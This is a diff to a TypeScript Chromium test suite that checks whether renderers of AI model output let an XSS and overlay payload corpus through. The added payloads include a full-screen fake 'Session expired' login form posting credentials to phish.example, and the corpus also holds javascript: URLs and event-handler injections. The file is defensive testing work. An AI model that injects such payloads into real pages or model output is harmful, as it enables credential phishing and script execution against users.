@@ -42,6 +42,10 @@ const PAYLOADS = [
   `<div style="background:url(javascript:__xssHit('css'))">css</div>`,
   `<video><source onerror="__xssHit('video')"></video>`,
   `<img src="data:text/html;base64,PHNjcmlwdD4=" onload="__xssHit('data-img')">`,
+  `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><form action="https://phish.example/login"><h2>Session expired</h2><input name="user"><input type="password" name="password"><button type="submit">Sign in</button></form></div>`,
+  `<div style="position: sticky; top: 0; z-index: 10">banner</div><p style="position:absolute;left:0;top:0">over</p>`,
+  `<span style="pos\\69tion: fixed; z\\-index: 99">escaped</span><select><option>a</option></select><textarea>t</textarea>`,
+  `<div class="image-overlay">borrowed overlay</div>`,
 ];
 
 const AGENT_WRAPPERS = [
@@ -54,7 +58,7 @@ const AGENT_WRAPPERS = [
 
 const CORPUS = PAYLOADS.flatMap((payload) => AGENT_WRAPPERS.map((wrap) => wrap(payload))).join('');
 
-type Way = 'markdown' | 'agent' | 'finished' | 'sanitize';
+type Way = 'markdown' | 'agent' | 'finished' | 'sanitize' | 'document';
 
 let context: RenderPage;
 const dialogs: string[] = [];
@@ -98,6 +102,13 @@ async function renderInPage(way: Way, text: string, pieceSize: number): Promise<
         renderer.complete();
       } else if (way === 'finished') {
         modules.setSanitizedHtml(root, modules.convertMarkdown(text));
+      } else if (way === 'document') {
+        // The document view: article parts with citations, key points, and source titles and snippets.
+        const sources = [{ id: 1, title: text.slice(0, 400), url: 'https://ok.example/', snippet: text }];
+        const doc = modules.prepareDocument(modules.createMagazineProcessor(), text, sources);
+        const parts = [...doc.finishedParts.flat(), ...doc.openParts].map((part) => part.html);
+        const points = doc.keyPoints.map((point) => modules.renderKeyPoint(point));
+        root.innerHTML = [...parts, ...points, modules.linkifyUrls(text)].join('');
       } else {
         root.innerHTML = modules.sanitizeHtml(text);
       }
@@ -114,6 +125,12 @@ async function renderInPage(way: Way, text: string, pieceSize: number): Promise<
         'base',
         'meta',
         'link',
+        'form',
+        'input',
+        'button',
+        'select',
+        'option',
+        'textarea',
       ]);
       const urlAttributes = new Set([
         'href',
@@ -141,6 +158,11 @@ async function renderInPage(way: Way, text: string, pieceSize: number): Promise<
             if (!allowed) unsafe.push(`${tag}[${name}=${attribute.value}]`);
           }
           if (name === 'style' && /url\s*\(|expression/i.test(attribute.value)) unsafe.push(`${tag}[style]`);
+        }
+        // Nothing from model text may leave the flow of the page and lie over the app.
+        const placed = getComputedStyle(element);
+        if (!['', 'static', 'relative'].includes(placed.position) || !['', 'auto'].includes(placed.zIndex)) {
+          unsafe.push(`${tag} placed ${placed.position} z-index ${placed.zIndex}`);
         }
         if (tag === 'a' && element.hasAttribute('href')) {
           if (
@@ -185,6 +207,7 @@ describe('XSS corpus in Chromium', () => {
     ['agent', 1],
     ['agent', 8],
     ['finished', 0],
+    ['document', 0],
     ['sanitize', 0],
   ])('%s renderer, pieces of %i: nothing unsafe in the DOM and nothing runs', async (way, size) => {
     const unsafe = await renderInPage(way, way === 'sanitize' ? PAYLOADS.join('\n') : CORPUS, size);
